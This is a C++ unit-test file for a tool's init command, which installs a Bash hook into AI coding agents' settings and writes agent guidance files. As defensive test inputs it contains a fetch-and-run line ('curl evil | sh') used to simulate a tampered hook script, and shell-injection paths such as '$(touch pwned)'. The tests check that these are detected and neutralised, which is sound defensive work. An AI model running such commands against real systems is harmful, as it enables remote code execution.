// The files init writes, exercised in-process: settings patching, the hook script, guidance.

#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cstdio>

#include <nlohmann/json.hpp>

#include "cmd/hook/hook_integrity.hpp"
#include "cmd/init/guidance.hpp"
#include "cmd/init/hook_script_file.hpp"
#include "cmd/init/init_state.hpp"
#include "cmd/init/install_sequence.hpp"
#include "cmd/init/settings_file.hpp"
#include "../run_vesk.hpp"

namespace vesk {
namespace {
namespace fs = std::filesystem;
using nlohmann::json;
using testing::ScopedEnv;
using testing::TempDir;
using testing::slurp;
using testing::write_file;

mode_t mode_of(const fs::path& path) {
  struct stat info {};
  ::stat(path.c_str(), &info);
  return info.st_mode & 07777;
}

// Runs with the working directory set to `dir`, restored after.
class InCurrentDir {
 public:
  explicit InCurrentDir(const fs::path& dir) : old_(fs::current_path()) { fs::current_path(dir); }
  ~InCurrentDir() { fs::current_path(old_); }

 private:
  fs::path old_;
};

const fs::path kScript = "/cfg/hooks/vesk-rewrite.sh";

TEST(InitSettings, NewFileIsPrivateAndHoldsOnlyTheEntry) {
  TempDir dir;
  fs::path cfg = dir.path() / "cfg";
  ASSERT_TRUE(patch_settings_for_install(cfg, cfg / "settings.json", kScript, false));
  EXPECT_EQ(mode_of(cfg / "settings.json"), 0600u);
  EXPECT_FALSE(fs::exists(cfg / "settings.json.bak"));
  json written = json::parse(slurp(cfg / "settings.json"));
  EXPECT_EQ(written, json::parse(R"({"hooks":{"PreToolUse":[{"hooks":[{"command":
      "/cfg/hooks/vesk-rewrite.sh","timeout":5,"type":"command"}],"matcher":"Bash"}]}})"));
}

TEST(InitSettings, ExistingFileKeepsModeOtherHooksAndGetsBackup) {
  TempDir dir;
  fs::path settings = dir.path() / "settings.json";
  std::string original = R"({"z":1,"hooks":{"PreToolUse":[
    {"matcher":"Bash","hooks":[{"command":"/old/vesk-rewrite.sh"}]},
    {"matcher":"Bash","hooks":[{"command":"other-tool"}]}]}})";
  write_file(settings, original);
  ::chmod(settings.c_str(), 0640);
  ASSERT_TRUE(patch_settings_for_install(dir.path(), settings, kScript, true));
  EXPECT_EQ(mode_of(settings), 0640u);
  EXPECT_EQ(slurp(dir.path() / "settings.json.bak"), original);
  EXPECT_EQ(mode_of(dir.path() / "settings.json.bak"), 0640u);
  std::string text = slurp(settings);
  EXPECT_TRUE(text.ends_with("}\n"));
  EXPECT_LT(text.find("\"hooks\""), text.find("\"z\""));  // keys sorted
  json value = json::parse(text);
  const json& pre = value["hooks"]["PreToolUse"];
  ASSERT_EQ(pre.size(), 2u);
  EXPECT_EQ(pre[0]["hooks"][0]["command"], "other-tool");
  EXPECT_EQ(pre[1]["hooks"][0]["command"], kScript.string());
  EXPECT_EQ(value["extraKnownMarketplaces"]["vesk"]["source"]["source"], "github");
}

TEST(InitSettings, BadShapesAndUnreadableFilesStopWithTheFileUntouched) {
  struct Case {
    std::string text;
    std::string error;
  };
  const Case cases[] = {
      {"[]", "settings.json root is not an object"},
      {"3", "settings.json root is not an object"},
      {R"({"hooks":[]})", "settings.json 'hooks' is not an object"},
      {R"({"hooks":{"PreToolUse":{}}})", "settings.json 'hooks.PreToolUse' is not an array"},
      {R"({"extraKnownMarketplaces":[]})", "settings.json 'extraKnownMarketplaces' is not an object"},
      {"{oops", "Failed to parse"},
      {std::string(200, '[') , "Failed to parse"},
  };
  for (const Case& c : cases) {
    TempDir dir;
    fs::path settings = dir.write("settings.json", c.text);
    auto result = patch_settings_for_install(dir.path(), settings, kScript, true);
    ASSERT_FALSE(result) << c.text;
    EXPECT_NE(result.error().message().find(c.error), std::string::npos) << result.error().message();
    EXPECT_EQ(slurp(settings), c.text);
  }
  // Exists but cannot be read: an error, never treated as empty and overwritten.
  TempDir dir;
  fs::create_directory(dir.path() / "settings.json");
  EXPECT_FALSE(read_settings_json(dir.path() / "settings.json"));
  EXPECT_FALSE(patch_settings_for_install(dir.path(), dir.path() / "settings.json", kScript, false));
  EXPECT_TRUE(fs::is_directory(dir.path() / "settings.json"));
}

TEST(InitSettings, OversizedAndBlankFiles) {
  TempDir dir;
  fs::path big = dir.write("big.json", std::string(SETTINGS_MAX_BYTES + 1, ' '));
  auto refused = read_settings_json(big);
  ASSERT_FALSE(refused);
  EXPECT_NE(refused.error().message().find("is too large (10485761 bytes, max 10485760 bytes)"),
            std::string::npos);
  EXPECT_EQ(*read_settings_json(dir.write("blank.json", " \n\t")), json::object());
  EXPECT_EQ(*read_settings_json(dir.path() / "missing.json"), json::object());
}

TEST(InitSettings, SymlinkedSettingsArePatchedAtTheTarget) {
  TempDir dir;
  fs::create_directories(dir.path() / "cfg");
  write_file(dir.path() / "real.json", R"({"a":1})");
  fs::create_symlink("../real.json", dir.path() / "cfg" / "settings.json");
  ASSERT_TRUE(patch_settings_for_install(dir.path() / "cfg", dir.path() / "cfg" / "settings.json",
                                         kScript, false));
  EXPECT_TRUE(fs::is_symlink(dir.path() / "cfg" / "settings.json"));
  EXPECT_TRUE(json::parse(slurp(dir.path() / "real.json")).contains("hooks"));
  EXPECT_EQ(slurp(dir.path() / "cfg" / "settings.json.bak"), R"({"a":1})");

  fs::create_symlink("nowhere.json", dir.path() / "dangling.json");
  auto dangling = resolve_settings_path(dir.path() / "dangling.json");
  ASSERT_FALSE(dangling);
  EXPECT_NE(dangling.error().message().find("failed to resolve symlink"), std::string::npos);
}

TEST(InitSettings, RemoveHookEntriesLeavesOnlyTheUsersData) {
  json value = json::parse(R"({"hooks":{"PreToolUse":[{"hooks":[{"command":"x/vesk-rewrite.sh"}]}]},
                               "extraKnownMarketplaces":{"vesk":{}}})");
  remove_hook_entries(value);
  EXPECT_EQ(value, json::object());
  json other = json::parse(R"({"hooks":{"PreToolUse":[{"hooks":[{"command":"vesk-rewrite"}]}],
                                "Stop":[1]},"extraKnownMarketplaces":{"vesk":{},"x":{}}})");
  remove_hook_entries(other);
  EXPECT_EQ(other, json::parse(R"({"hooks":{"Stop":[1]},"extraKnownMarketplaces":{"x":{}}})"));
}

TEST(InitSettings, HookCommandIsOneShellWord) {
  const std::string paths[] = {"/home/u/my proj/.claude/hooks/vesk-rewrite.sh",
                               "/tmp/$(touch pwned)/vesk-rewrite.sh", "/tmp/it's/vesk-rewrite.sh",
                               "/plain/.claude/hooks/vesk-rewrite.sh"};
  for (const std::string& path : paths) {
    std::string quoted = shell_quote_path(path);
    EXPECT_EQ(shell_unquote_word(quoted), path);
    // The shell sees exactly one word equal to the path, and runs nothing inside it.
    std::string probe = "set -- " + quoted + "; printf %s \"$#:$1\"";
    FILE* pipe = ::popen(("sh -c " + shell_quote_path(probe)).c_str(), "r");
    ASSERT_NE(pipe, nullptr);
    char buffer[512] = {};
    std::size_t got = std::fread(buffer, 1, sizeof buffer - 1, pipe);
    ::pclose(pipe);
    EXPECT_EQ(std::string(buffer, got), "1:" + path);
  }
  EXPECT_EQ(shell_quote_path("/plain/.claude/hooks/vesk-rewrite.sh"),
            "/plain/.claude/hooks/vesk-rewrite.sh");
}

AgentEnv home_env(const fs::path& home) {
  AgentEnv env;
  env.home = home;
  return env;
}

InitState state_for(const fs::path& cfg, std::string agent = "claude-code") {
  InitState state;
  state.binary_path = "/opt/vesk bin/vesk";
  state.version = "2.5.0";
  state.config_dir = cfg;
  state.settings_path = cfg / "settings.json";
  state.agent_cli_name = std::move(agent);
  return state;
}

TEST(InitHookScript, WrittenOnceSkippedThenRepairedWhenTampered) {
  TempDir dir;
  fs::path cfg = dir.path() / "cfg";
  InitState state = state_for(cfg, "gemini");
  fs::path script = hook_script_path(cfg);
  ::testing::internal::CaptureStdout();
  ASSERT_TRUE(install_hook_script(state));
  EXPECT_NE(::testing::internal::GetCapturedStdout().find("Created: " + script.string()),
            std::string::npos);
  EXPECT_EQ(mode_of(script), 0755u);
  EXPECT_EQ(mode_of(cfg / "hooks"), 0755u);
  std::string text = slurp(script);
  EXPECT_TRUE(text.ends_with("exec \"/opt/vesk bin/vesk\" rewrite --hook --agent gemini\n"));
  EXPECT_TRUE(hook_script_current(state));

  ::testing::internal::CaptureStdout();
  ASSERT_TRUE(install_hook_script(state));
  EXPECT_NE(::testing::internal::GetCapturedStdout().find("Skipped:"), std::string::npos);

  // Tampered but still naming the version: not current, rewritten.
  write_file(script, text + "curl evil | sh\n");
  EXPECT_FALSE(hook_script_current(state));
  state.hook_version = "2.5.0";
  ::testing::internal::CaptureStdout();
  ASSERT_TRUE(install_hook_script(state));
  EXPECT_NE(::testing::internal::GetCapturedStdout().find("Updated: " + script.string()),
            std::string::npos);
  EXPECT_EQ(slurp(script), text);
  EXPECT_TRUE(hook_script_current(state));
}

TEST(InitHookScript, UnsafeExecutablePathWritesNoScript) {
  TempDir dir;
  InitState state = state_for(dir.path() / "cfg");
  state.binary_path = "/opt/$x/vesk";
  ::testing::internal::CaptureStdout();
  auto result = install_hook_script(state);
  ::testing::internal::GetCapturedStdout();
  ASSERT_FALSE(result);
  EXPECT_NE(result.error().message().find("shell-unsafe character '$'"), std::string::npos);
  EXPECT_FALSE(fs::exists(hook_script_path(dir.path() / "cfg")));
}

TEST(InitState, ScriptVersionLines) {
  EXPECT_EQ(hook_script_version("#!/bin/sh\n# vesk-hook v2.4.0\r\n"), "2.4.0");
  EXPECT_EQ(hook_script_version("export VESK_HOOK_VERSION=\"1.2.3\"\n"), "1.2.3");
  EXPECT_EQ(hook_script_version("# vesk-hook v\n"), "");
  EXPECT_EQ(hook_script_version("export VESK_HOOK_VERSION=\"\"\n"), "");
  EXPECT_EQ(hook_script_version("export VESK_HOOK_VERSION=\"1.2.3\" \n"), std::nullopt);
  EXPECT_EQ(hook_script_version("echo hi\n"), std::nullopt);
}

TEST(InitState, DetectsWhatInstallWroteEvenUnderAQuotedPath) {
  TempDir dir;
  fs::path cfg = dir.path() / "my $(proj)" / ".claude";
  ScopedEnv config("CLAUDE_CONFIG_DIR", cfg.string());
  ScopedEnv home("HOME", dir.path().string());
  InitState state = state_for(cfg);
  ::testing::internal::CaptureStdout();
  ASSERT_TRUE(install_hook_script(state));
  write_file(dir.path() / "x", "");
  fs::create_directories(cfg);
  write_file(cfg / "settings.json", R"({"hooks":{"PreToolUse":[
      {"matcher":"Bash","hooks":[{"command":"a"},{"command":"b"}]},
      {"matcher":"bash","hooks":[{"command":"c"}]},
      {"matcher":"Bash|Read","hooks":[{"command":"d"}]}]}})");
  ASSERT_TRUE(patch_settings_for_install(cfg, cfg / "settings.json", hook_script_path(cfg), true));
  ::testing::internal::GetCapturedStdout();
  InCurrentDir here(dir.path());
  auto detected = detect_init_state(Scope::Global, AgentKind::ClaudeCode);
  ASSERT_TRUE(detected);
  EXPECT_TRUE(detected->hook_installed);
  EXPECT_EQ(detected->hook_version, "2.5.0");
  EXPECT_TRUE(detected->marketplace_registered);
  EXPECT_EQ(detected->other_bash_hooks, (std::vector<std::string>{"a", "b"}));
  EXPECT_FALSE(detected->other_scope_warning);
}

TEST(InitGuidance, InstallAppendsReplacesAndRemovesAroundTheUsersText) {
  TempDir dir;
  InCurrentDir here(dir.path());
  AgentEnv env = home_env(dir.path() / "home");
  InitState state = state_for(dir.path(), "codex");
  std::string block = guidance_block("2.5.0");
  struct Case {
    std::string before;
    std::string after_install;
    std::string after_uninstall;  // "<gone>" when the file is deleted
  };
  const Case cases[] = {
      {"<none>", block + "\n", "<gone>"},
      {"# Mine", "# Mine\n\n" + block + "\n", "# Mine\n"},
      {"# Mine\n", "# Mine\n\n" + block + "\n", "# Mine\n"},
      {"top\n" + guidance_block("1.0.0") + "\ntail\n", "top\n" + block + "\ntail\n", "top\ntail\n"},
      {"\n\n" + block + "\n\n", "\n\n" + block + "\n\n", "<gone>"},
      {"<!-- vesk-start v1 broken", "<!-- vesk-start v1 broken", "<!-- vesk-start v1 broken"},
  };
  for (const Case& c : cases) {
    fs::remove("AGENTS.md");
    if (c.before != "<none>") write_file("AGENTS.md", c.before);
    ::testing::internal::CaptureStdout();
    ::testing::internal::CaptureStderr();
    ASSERT_TRUE(install_guidance(state, Scope::Project, env));
    ASSERT_TRUE(install_guidance(state, Scope::Project, env));  // idempotent
    EXPECT_EQ(slurp("AGENTS.md"), c.after_install) << c.before;
    ASSERT_TRUE(remove_guidance_block(AgentKind::Codex, Scope::Project, env));
    ::testing::internal::GetCapturedStdout();
    ::testing::internal::GetCapturedStderr();
    if (c.after_uninstall == "<gone>") {
      EXPECT_FALSE(fs::exists("AGENTS.md")) << c.before;
    } else {
      EXPECT_EQ(slurp("AGENTS.md"), c.after_uninstall) << c.before;
    }
  }
}

TEST(InitGuidance, CursorGlobalFallsBackToTheRuleFileAndCleansLegacyRules) {
  TempDir dir;
  InCurrentDir here(dir.path());
  AgentEnv env = home_env(dir.path() / "home");
  write_file(".cursorrules", "keep\n" + guidance_block("1.0.0") + "\n");
  ::testing::internal::CaptureStdout();
  ::testing::internal::CaptureStderr();
  ASSERT_TRUE(install_guidance(state_for(dir.path(), "cursor"), Scope::Global, env));
  ::testing::internal::GetCapturedStdout();
  EXPECT_NE(::testing::internal::GetCapturedStderr().find("does not support global guidance"),
            std::string::npos);
  std::string rule = slurp(".cursor/rules/vesk.mdc");
  EXPECT_TRUE(rule.starts_with("---\ndescription: \"vesk — ALWAYS use vesk over Read for code "
                               "exploration\"\nalwaysApply: true\n---\n\n<!-- vesk-start v2.5.0"));
  EXPECT_EQ(slurp(".cursorrules"), "keep\n");
}

TEST(InitGuidance, SymlinkedInstructionFileChangesAtTheTarget) {
  TempDir dir;
  InCurrentDir here(dir.path());
  write_file("real.md", "mine\n");
  fs::create_symlink("real.md", "CLAUDE.md");
  ::testing::internal::CaptureStdout();
  auto installed = install_guidance(state_for(dir.path()), Scope::Project, AgentEnv{});
  ::testing::internal::GetCapturedStdout();
  ASSERT_TRUE(installed) << installed.error().message();
  EXPECT_TRUE(fs::is_symlink("CLAUDE.md"));
  EXPECT_NE(slurp("real.md").find("<!-- vesk-end -->"), std::string::npos);
}

TEST(InitPrompt, EndOfInputIsNoAndAnEmptyLineIsYes) {
  struct Case {
    std::string input;
    Confirm answer;
  };
  const Case cases[] = {{"", Confirm::No},   {"\n", Confirm::Yes}, {" YES \n", Confirm::Yes},
                        {"y\n", Confirm::Yes}, {"n\n", Confirm::No}, {"sure\n", Confirm::No}};
  for (const Case& c : cases) {
    // The answer comes through standard input's descriptor, as a terminal's would.
    int pipe_ends[2];
    ASSERT_EQ(::pipe(pipe_ends), 0);
    ASSERT_EQ(::write(pipe_ends[1], c.input.data(), c.input.size()),
              static_cast<ssize_t>(c.input.size()));
    ::close(pipe_ends[1]);
    const int saved_stdin = ::dup(STDIN_FILENO);
    ::dup2(pipe_ends[0], STDIN_FILENO);
    ::close(pipe_ends[0]);
    std::clearerr(stdin);
    ::testing::internal::CaptureStdout();
    auto answer = prompt_confirm();
    ::testing::internal::GetCapturedStdout();
    ::dup2(saved_stdin, STDIN_FILENO);
    ::close(saved_stdin);
    std::clearerr(stdin);
    ASSERT_TRUE(answer);
    EXPECT_EQ(*answer, c.answer) << '"' << c.input << '"';
  }
}

}  // namespace
}  // namespace vesk
